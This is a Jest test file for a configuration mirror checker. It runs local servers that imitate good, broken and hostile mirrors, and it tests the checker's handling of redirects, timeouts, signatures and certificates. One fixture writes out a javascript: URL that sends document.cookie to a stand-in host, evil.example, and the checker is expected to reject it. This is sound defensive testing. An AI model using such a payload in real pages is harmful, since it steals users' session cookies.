/** @jest-environment node */
import { X509Certificate } from 'node:crypto';
import fs from 'node:fs';
import http from 'node:http';
import https from 'node:https';
import path from 'node:path';
import type { AddressInfo } from 'node:net';
import { envelopeFingerprint, sealEnvelope } from '../../src/config/envelope';
import { makeSigningKey, parsePublicKey, sealSignedEnvelope } from '../../src/config/signature';
import { TEST_DOCUMENT } from '../../src/testing/configDocument';
import { runCheck } from './check';
import { formatTable } from './report';
import { main, type Io } from './main';

const secrets = { key: 'check-test-key-0123456789abcdefg', iv: 'check-test-iv-01' };
const env = { KAVORA_ENVELOPE_KEY: secrets.key, KAVORA_ENVELOPE_IV: secrets.iv };
const OWNER = makeSigningKey();
const doc = (version: string) => JSON.stringify({ ...TEST_DOCUMENT, version_code: version });

type Mode =
  | 'ok'
  | 'stale'
  | '404'
  | 'hang'
  | 'garbage'
  | 'nonobject'
  | 'noversion'
  | 'latin1-utf8'
  | 'refuse'
  | 'redirect'
  | 'script'
  | 'longHost'
  | 'huge'
  | 'loop'
  | 'signed';

/** One local mirror per mode, behaving as the demo's mirrors do. */
async function mirror(mode: Mode): Promise<{ url: string; close: () => Promise<void> }> {
  const server = http.createServer((req, res) => {
    const send = (body: string, type = 'text/plain') => {
      res.writeHead(200, { 'Content-Type': type });
      res.end(body);
    };
    if (req.url === '/copy/app20.json') return send(sealEnvelope(doc('4'), secrets));
    switch (mode) {
      case 'redirect':
        res.writeHead(302, { Location: '/copy/app20.json' });
        return res.end();
      case 'loop':
        res.writeHead(301, { Location: req.url });
        return res.end();
      case 'script':
        return send(
          sealEnvelope(
            JSON.stringify({
              ...JSON.parse(doc('4')),
              url: "javascript:fetch('https://evil.example/?c='+document.cookie)",
            }),
            secrets,
          ),
        );
      case 'longHost':
        return send(
          sealEnvelope(
            JSON.stringify({ ...JSON.parse(doc('4')), url: `https://xn--${'b'.repeat(130_000)}.test/` }),
            secrets,
          ),
        );
      case 'huge': {
        // Streams without end and without a length, as a hostile mirror would.
        res.writeHead(200, { 'Content-Type': 'text/plain' });
        const chunk = Buffer.alloc(64 * 1024, 'A');
        const more = () => {
          while (!res.destroyed && res.write(chunk));
          if (!res.destroyed) res.once('drain', more);
        };
        return more();
      }
      case 'ok':
        return send(sealEnvelope(doc('4'), secrets));
      case 'signed':
        return send(sealSignedEnvelope(doc('4'), secrets, OWNER.privateKey));
      case 'stale':
        return send(sealEnvelope(doc('3'), secrets));
      case '404':
        res.writeHead(404);
        return res.end('not here');
      case 'hang':
        return; // never answers
      case 'garbage':
        return send('this is not an envelope, just some text that is long enough');
      case 'nonobject':
        return send(sealEnvelope('[1,2,3]', secrets));
      case 'noversion':
        return send(sealEnvelope('{"url":"https://kavora.example/"}', secrets));
      case 'latin1-utf8':
        return send('\u00e9' + sealEnvelope(doc('4'), secrets).slice(1), 'text/plain; charset=us-ascii');
      case 'refuse':
        return;
    }
  });
  await new Promise<void>((r) => server.listen(0, '127.0.0.1', r));
  const { port } = server.address() as AddressInfo;
  const url = `http://127.0.0.1:${port}/apps/app20.json`;
  const close = () =>
    new Promise<void>((r) => {
      server.closeAllConnections();
      server.close(() => r());
    });
  if (mode === 'refuse') await close();
  return { url, close: mode === 'refuse' ? async () => {} : close };
}

/**
 * Runs the real command line against one mirror per mode, with output captured in strings.
 * Promise.all keeps the order of `modes`, so the nth row of a report belongs to the nth mode,
 * whichever server started first.
 */
async function check(modes: Mode[], extra: string[] = []) {
  const mirrors = await Promise.all(modes.map(mirror));
  let out = '';
  let err = '';
  const io: Io = { stdout: { write: (s: string) => (out += s) }, stderr: { write: (s: string) => (err += s) }, env };
  try {
    const code = await main(['check', '--timeout', '0.5', ...extra, ...mirrors.map((m) => m.url)], io);
    return { code, out, err };
  } finally {
    // Runs even when main throws, so no server stays open to hold up the test process.
    await Promise.all(mirrors.map((m) => m.close()));
  }
}

describe('kavora-config check', () => {
  it.each<[string, Mode[], number, string[]]>([
    ['all five good', ['ok', 'ok', 'ok', 'ok', 'ok'], 0, ['taken', 'taken', 'taken', 'taken', 'taken']],
    [
      'a broken first mirror hides nothing',
      ['404', 'refuse', 'ok', 'hang', 'garbage'],
      1,
      ['status', 'socket', 'taken', 'timeout', 'unwrap'],
    ],
    [
      'documents that are not usable',
      ['nonobject', 'noversion', 'latin1-utf8', 'ok', 'ok'],
      1,
      ['not-object', 'unusable', 'not-text', 'taken', 'taken'],
    ],
    [
      'nothing usable',
      ['404', 'refuse', 'hang', 'garbage', 'nonobject'],
      2,
      ['status', 'socket', 'timeout', 'unwrap', 'not-object'],
    ],
    // As the app sees them: a redirect to a good copy is taken; a script as the site, a body
    // without end and a redirect loop are not.
    [
      'hostile or moved mirrors',
      ['script', 'huge', 'loop', 'redirect', 'ok'],
      1,
      ['unusable', 'too-large', 'socket', 'taken', 'taken'],
    ],
    [
      'a site no name server could look up',
      ['longHost', 'ok', 'ok', 'ok', 'ok'],
      1,
      ['unusable', 'taken', 'taken', 'taken', 'taken'],
    ],
  ])('%s', async (_n, modes, status, outcomes) => {
    const r = await check(modes, ['--json']);
    expect(r.code).toBe(status);
    const report = JSON.parse(r.out);
    expect(report.status).toBe(status);
    expect(report.mirrors.map((m: { outcome: string }) => m.outcome)).toEqual(outcomes);
    const firstUsable = outcomes.indexOf('taken');
    expect(report.takenOrder).toBe(firstUsable >= 0 ? firstUsable + 1 : null);
    expect(report.mirrors.filter((m: { taken: boolean }) => m.taken)).toHaveLength(firstUsable >= 0 ? 1 : 0);
  });

  // The stale copy is usable, so its outcome is still 'taken', but it differs from mirror 1's
  // copy, and that alone turns the exit code from 0 to 1.
  it('reports a stale mirror as different from the copy the app takes', async () => {
    const r = await check(['ok', 'stale', 'ok', 'ok', 'ok'], ['--json']);
    expect(r.code).toBe(1);
    const rows = JSON.parse(r.out).mirrors;
    expect(rows[1]).toMatchObject({ outcome: 'taken', versionCode: 3, identical: false, taken: false });
    expect(rows[0]).toMatchObject({ versionCode: 4, identical: true, taken: true, siteUrl: TEST_DOCUMENT.url });
  });

  it('prints a table that marks the mirror the app takes and names each fault', async () => {
    const r = await check(['404', 'stale', 'garbage', 'ok', 'refuse'], ['--parallel']);
    expect(r.code).toBe(1);
    const lines = r.out.split('\n').filter((l, i) => i === 0 || /^[* ] +\d {2}/.test(l));
    expect(lines[0]).toMatch(/#\s+outcome\s+time/);
    expect(lines[1]).toMatch(/not 200 \(HTTP 404\)/);
    expect(lines[2]).toMatch(/^\*\s+2\s+usable/);
    expect(lines[3]).toMatch(/does not unwrap/);
    expect(lines[4]).toMatch(/DIFFERS/);
    expect(lines[5]).toMatch(/socket failure/);
    expect(r.out).toMatch(/The app takes mirror 2: version_code 3/);
  });

  it('wraps a long outcome over several lines of its column instead of cutting it short', async () => {
    const r = await check(['script', 'ok', 'ok', 'ok', 'ok']);
    const detail = JSON.parse((await check(['script'], ['--json'])).out).mirrors[0].detail as string;
    const lines = r.out.split('\n');
    const column = lines[0].indexOf('outcome');
    const rowLines = lines.slice(
      1,
      lines.findIndex((l, i) => i > 1 && /^[* ] +2 {2}/.test(l)),
    );
    expect(rowLines.length).toBeGreaterThan(1);
    expect(rowLines.every((l) => l.slice(column).split('  ')[0].length <= 60)).toBe(true);
    const shown = rowLines.map((l) => l.slice(column).split('  ')[0]).join('');
    expect(shown.replace(/ /g, '')).toBe(detail.replace(/ /g, ''));
    expect(r.out).not.toContain('...');
  });

  it('shows the address a redirecting mirror ends at, and names the script served as the site', async () => {
    const r = await check(['script', 'redirect', 'ok', 'ok', 'ok'], ['--json']);
    const rows = JSON.parse(r.out).mirrors;
    expect(rows[0]).toMatchObject({ outcome: 'unusable', finalUrl: null });
    expect(rows[0].detail).toMatch(
      /^document unusable: url \(url "javascript:fetch.*is not an absolute http\(s\) URL\)$/,
    );
    expect(rows[1]).toMatchObject({
      outcome: 'taken',
      taken: true,
      finalUrl: expect.stringMatching(/^http:\/\/127\.0\.0\.1:\d+\/copy\/app20\.json$/),
    });
    const table = await check(['redirect', 'ok', 'ok', 'ok', 'ok']);
    expect(table.out.split('\n')[1]).toMatch(
      /usable .*\/apps\/app20\.json -> http:\/\/127\.0\.0\.1:\d+\/copy\/app20\.json$/,
    );
  });

  it('says which copies are signed, and with the public key checks them as a keyed build does', async () => {
    const modes: Mode[] = ['ok', 'signed', 'signed', 'signed', 'signed'];
    const plain = JSON.parse((await check(modes, ['--json'])).out);
    expect(plain.mirrors.map((m: { signature: string }) => m.signature)).toEqual([
      'unsigned',
      'not-checked',
      'not-checked',
      'not-checked',
      'not-checked',
    ]);
    const servers = await Promise.all(modes.map(mirror));
    try {
      const urls = servers.map((m) => m.url);
      const keyed = await runCheck(urls, {
        timeoutMs: 2000,
        parallel: true,
        secrets,
        documentKey: parsePublicKey(OWNER.publicKey),
      });
      expect(keyed.mirrors.map((m) => [m.outcome, m.signature])).toEqual([
        ['signature', 'unsigned'],
        ...Array(4).fill(['taken', 'verified']),
      ]);
      expect(keyed).toMatchObject({ takenOrder: 2, status: 1 });
      expect(formatTable(keyed)).toMatch(
        /^ +1 {2}not signed, and KAVORA_DOCUMENT_PUBLIC_KEY asks for a .*\n +signature\n\* +2 {2}usable .* verified /m,
      );
    } finally {
      await Promise.all(servers.map((m) => m.close()));
    }
  });

  it('refuses bad options before asking anything', async () => {
    const io: Io = { stdout: { write: () => true }, stderr: { write: () => true }, env: {} };
    // 64: a usage error; 78: no mirror list, a setup error. Neither is a mirror's state (1, 2).
    expect(await main(['check', '--timeout', 'soon', 'http://127.0.0.1:1/'], io)).toBe(64);
    expect(await main(['check'], { ...io, env })).toBe(78);
    expect(await main(['check', 'http://127.0.0.1:1/'], io)).toBe(78);
    expect(await main(['check', '--fingerprint', 'abc', 'http://127.0.0.1:1/'], { ...io, env })).toBe(64);
  });

  it('ends at its overall deadline with a report, whatever is still under way', async () => {
    const servers = await Promise.all((['ok', 'hang', 'hang'] as Mode[]).map(mirror));
    try {
      const report = await runCheck(
        servers.map((m) => m.url),
        { timeoutMs: 60_000, parallel: false, secrets, deadlineMs: 300 },
      );
      expect(report.mirrors.map((m) => [m.outcome, m.detail])).toEqual([
        ['taken', 'usable'],
        ...Array(2).fill(['cancelled', "stopped at the check's deadline (0.3 s in all)"]),
      ]);
      expect(report.status).toBe(1);
    } finally {
      await Promise.all(servers.map((m) => m.close()));
    }
  });

  it('refuses a vector one character off when told the fingerprint the app was built with', async () => {
    const built = envelopeFingerprint(secrets);
    const typo = { ...env, KAVORA_ENVELOPE_IV: secrets.iv.slice(0, -1) + 'X' };
    const served = await mirror('ok');
    let out = '';
    let err = '';
    const io: Io = { stdout: { write: (t: string) => (out += t) }, stderr: { write: (t: string) => (err += t) }, env };
    try {
      expect(await main(['check', '--fingerprint', built, served.url], { ...io, env: typo })).toBe(78);
      expect(out).toBe('');
      expect(err).toMatch(
        /built with envelope fingerprint .*, but KAVORA_ENVELOPE_KEY and KAVORA_ENVELOPE_IV here give /,
      );
      expect(await main(['check', '--json', '--fingerprint', built.toUpperCase(), served.url], io)).toBe(0);
      expect(JSON.parse(out).fingerprint).toBe(built);
    } finally {
      await served.close();
    }
  });
});

describe('https mirrors', () => {
  it('note the certificate expiry and days left', async () => {
    const dir = path.join(__dirname, 'fixtures');
    const cert = fs.readFileSync(path.join(dir, 'mirror-test.crt'), 'utf8');
    const server = https.createServer({ cert, key: fs.readFileSync(path.join(dir, 'mirror-test.key')) }, (_q, res) => {
      res.writeHead(200, { 'Content-Type': 'text/plain' });
      res.end(sealEnvelope(doc('4'), secrets));
    });
    await new Promise<void>((r) => server.listen(0, '127.0.0.1', r));
    const url = `https://127.0.0.1:${(server.address() as AddressInfo).port}/app20.json`;
    // Read from the certificate itself, so replacing the fixture does not change the expected
    // values.
    const validTo = new Date(new X509Certificate(cert).validTo).getTime();
    try {
      const trusted = await runCheck([url], {
        timeoutMs: 2000,
        parallel: false,
        secrets,
        ca: cert,
        // Half a day over ten, so daysLeft 10 shows that part days are dropped. This clock serves
        // the day count; TLS checks validity by the system clock, so the fixture itself must still
        // be in date.
        now: () => validTo - 10.5 * 86_400_000,
      });
      expect(trusted.mirrors[0]).toMatchObject({
        outcome: 'taken',
        certificate: { daysLeft: 10, validTo: new Date(validTo).toISOString() },
      });
      // The same server without `ca`: its certificate is not among the roots Node accepts by
      // default, so the connection fails in the handshake and no document is read.
      const untrusted = await runCheck([url], { timeoutMs: 2000, parallel: false, secrets });
      expect(untrusted.mirrors[0].outcome).toBe('handshake');
    } finally {
      server.closeAllConnections();
      server.close();
    }
  });
});
